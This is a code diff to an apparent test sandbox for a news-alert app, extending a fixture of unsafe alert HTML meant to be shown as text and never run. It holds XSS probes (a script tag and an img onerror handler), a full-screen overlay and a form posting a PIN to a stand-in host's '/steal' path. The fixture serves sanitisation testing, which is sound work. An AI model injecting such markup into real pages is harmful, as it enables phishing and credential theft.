@@ -5,10 +5,13 @@ import type { NewsLanguage } from './news_posts';
 /** How many current alerts the sandbox reports; settable through the control API. */
 export const MES_ALERT_COUNT = stateKey('mesAlertCount', () => 3);
 
-/** A payload that must be shown as text and never run. */
+/** A payload that must be shown as text and never run, lay itself over the app or pose as its form. */
 export const UNSAFE_ALERT_HTML =
   '<p>Гроза <b>ожидается</b> вечером.</p><script>window.__mesPayloadRan = true</script>' +
-  '<img src="/site/pictures/broken.svg" onerror="window.__mesPayloadRan = true">';
+  '<img src="/site/pictures/broken.svg" onerror="window.__mesPayloadRan = true">' +
+  '<p><a href="https://outside.example/alert" target="_top">outside.example</a></p>' +
+  '<div style="position:fixed;inset:0;z-index:9999;background:#c00">Overlay</div>' +
+  '<form action="https://outside.example/steal"><input name="pin" aria-label="PIN"><button>Send</button></form>';
 
 const ALERTS: readonly { title: Names; text: Names }[] = [
   {
